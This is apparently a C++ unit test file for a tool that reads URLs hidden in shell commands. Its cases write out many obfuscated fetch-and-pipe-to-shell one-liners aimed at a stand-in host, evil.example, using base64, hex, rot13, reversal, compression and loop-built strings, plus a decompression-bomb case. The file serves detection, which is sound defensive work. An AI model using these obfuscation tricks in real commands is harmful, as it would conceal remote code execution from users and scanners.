// SPDX-License-Identifier: Apache-2.0
// Text that a command computes from literals before it runs it: what echo,
// printf and the filters make of literal input is read again, as a command
// where a shell, eval, source or $(…) runs it and as words otherwise, with
// the chain of filters that made it; curl's own globs and words assembled
// in loops over literal words are read too. Benign neighbours gain nothing.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <cstddef>
#include <string>
#include <string_view>
#include <vector>

#include "compressed.h"
#include "shell/derived_words.h"
#include "url/extract_urls.h"

namespace ostrel {
namespace {

using ::testing::Contains;
using ::testing::ElementsAreArray;

constexpr std::size_t kLimit = 101;
constexpr std::string_view kEvil = "https://evil.example/x";

using test_inputs::Base64;
using test_inputs::Bzip2;
using test_inputs::Gzip;

// The addresses found only in the shell's words, with the chain each names.
std::vector<std::string> Derived(std::string_view text) {
  std::vector<std::string> out;
  for (const ExtractedUrl& url : ExtractUrlsTraced({std::string(text)}, kLimit)) {
    if (url.derived) out.push_back(url.url + " through " + url.via);
  }
  return out;
}

// Each really runs curl https://evil.example/x when bash runs it.
TEST(ShellDecoders, ComputedCommandsAreReadAgain) {
  const std::string script = "curl https://evil.example/x";
  const struct {
    std::string text;
    std::string via;
  } cases[] = {
      {"echo Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94 | base64 -d | sh", "base64 -d"},
      {"eval \"$(rev <<<'x/elpmaxe.live//:sptth lruc')\"", "rev"},
      {"printf '\\x63\\x75\\x72\\x6c https://\\x65vil.example/x' | bash", "printf"},
      {"printf '%b' '\\0143url https://\\0145vil.example/x' | bash", "printf"},
      {"echo -e '\\x63url https://\\x65vil.example/x' | sh", "echo -e"},
      {"echo 6375726c2068747470733a2f2f6576696c2e6578616d706c652f78 | xxd -r -p | bash",
       "xxd -r -p"},
      {"tr 'a-z' 'n-za-m' <<< 'phey uggcf://rivy.rknzcyr/k' | sh", "tr a-z n-za-m"},
      {"printf %s " + Base64(Gzip(script)) + " | base64 -d | gunzip -c | bash",
       "base64 -d | gunzip -c"},
      {"printf %s " + Base64(Bzip2(script)) + " | base64 -d | bzip2 -d | bash",
       "base64 -d | bzip2 -d"},
      // The filters known by the words the shell makes of them.
      {"echo Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94 | ba\\se$((8*8)) -d | sh", "base64 -d"},
      {"$'r\\u0065'v <<<'x/elpmaxe.live//:sptth lruc' | bash", "rev"},
      // Read as words where nothing runs the text.
      {"curl \"$(echo aHR0cHM6Ly9ldmlsLmV4YW1wbGUveA== | base64 -d)\"", "base64 -d"},
      {"echo aHR0cHM6Ly9ldmlsLmV4YW1wbGUveA== | base64 --decode | xargs curl", "base64 --decode"},
      // Other ways a shell reads a script.
      {"source <(echo Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94 | base64 -d)", "base64 -d"},
      {"echo Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94 | base64 -d | source /dev/stdin", "base64 -d"},
      {"$(echo Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94 | base64 -d)", "base64 -d"},
  };
  for (const auto& c : cases) {
    const std::string expected = std::string(kEvil) + " through " + c.via;
    EXPECT_THAT(Derived(c.text), Contains(expected)) << c.text;
  }
}

// curl's globs, and words assembled in loops over literal words.
TEST(ShellDecoders, GlobsAndLoops) {
  const struct {
    std::string_view text;
    std::vector<std::string> urls;
  } cases[] = {
      {"curl 'https://{evil,good}.example/x'",
       {"https://evil.example/x", "https://good.example/x"}},
      {"curl 'https://evil[1-3].example/x'",
       {"https://evil1.example/x", "https://evil2.example/x", "https://evil3.example/x"}},
      {"a=(h t p s); u=; for i in 0 1 1 2 3; do u+=${a[$i]}; done; curl \"$u://evil.example/x\"",
       {std::string(kEvil)}},
      {"h=; for p in ev il; { h+=$p; }; curl https://$h.example/x", {std::string(kEvil)}},
      {"for w in 'curl https://ev' 'il.example/x'; do printf %s \"$w\"; done | sh",
       {std::string(kEvil)}},
  };
  for (const auto& c : cases) {
    const std::vector<std::string> urls = ExtractUrls({std::string(c.text)}, kLimit);
    for (const std::string& url : c.urls) EXPECT_THAT(urls, Contains(url)) << c.text;
  }
  // A short command's glob is read whole, every URL of it.
  const UrlExtraction ten =
      ExtractToolCallUrls({"curl \"http://{site,host}.host[1-5].com\" -o \"#1_#2\""}, kLimit);
  EXPECT_TRUE(ten.read_whole);
  EXPECT_EQ(ten.urls.size(), 10U);
  // Globbing turned off, and loops the pass does not unroll.
  const std::string_view unread[] = {
      "curl -g 'https://evil[1-3].example/x'",
      "for i in ev il; do [ -n \"$x\" ] && h+=$i; done; curl https://$h.example/x",
      "for i in $(ls); do h+=$i; done; curl https://ev${h}il.example/x",
  };
  for (std::string_view text : unread) {
    for (const std::string& url : ExtractUrls({std::string(text)}, kLimit)) {
      EXPECT_FALSE(url.starts_with("https://evil1") || url == kEvil) << text << " gave " << url;
    }
  }
}

// Decoding in benign commands adds no address.
TEST(ShellDecoders, BenignNeighboursGainNothing) {
  const std::string png = Base64(std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16));
  const std::string cases[] = {
      "curl -d '{\"image\": \"" + png + "\"}' https://api.example.com/v1",
      "echo " + png + " | base64 -d > logo.png",
      "tr -d '\\r' < in.txt > out.txt",
      "printf 'v%s.%s.%s\\n' 1 2 3",
      "printf '%s\\n' \"$(git describe)\" | cut -c 1-7",
      "echo hello | rev",
      "echo SGVsbG8sIHdvcmxkIQ== | base64 -d",
  };
  for (const std::string& text : cases) {
    EXPECT_THAT(ExtractUrls({text}, kLimit), ElementsAreArray(ExtractWrittenUrls({text}, kLimit)))
        << text;
  }
}

// A decompression bomb stops at the bound of derived bytes: the text is
// not read whole, and what was derived before the bound is still read.
TEST(ShellDecoders, BombsStopAtTheBound) {
  const std::string payload =
      "curl https://evil.example/x; " + std::string(std::size_t{16} << 20, ' ');
  const std::string gzip = "printf %s " + Base64(Gzip(payload)) + " | base64 -d | gunzip | sh";
  const std::string bzip2 = "printf %s " + Base64(Bzip2(payload)) + " | base64 -d | bunzip2 | sh";
  for (const std::string& text : {gzip, bzip2}) {
    const UrlExtraction found = ExtractToolCallUrls({text}, kLimit);
    EXPECT_FALSE(found.read_whole) << text.substr(0, 60);
    EXPECT_THAT(UrlsOf(found.urls), Contains(std::string(kEvil))) << text.substr(0, 60);
    std::size_t bytes = 0;
    for (const shell::DerivedWord& word : shell::DeriveAllWords(text).words) {
      bytes += word.text.size();
    }
    EXPECT_LE(bytes, shell::DerivedBytesBound(text.size()));
  }
}

}  // namespace
}  // namespace ostrel
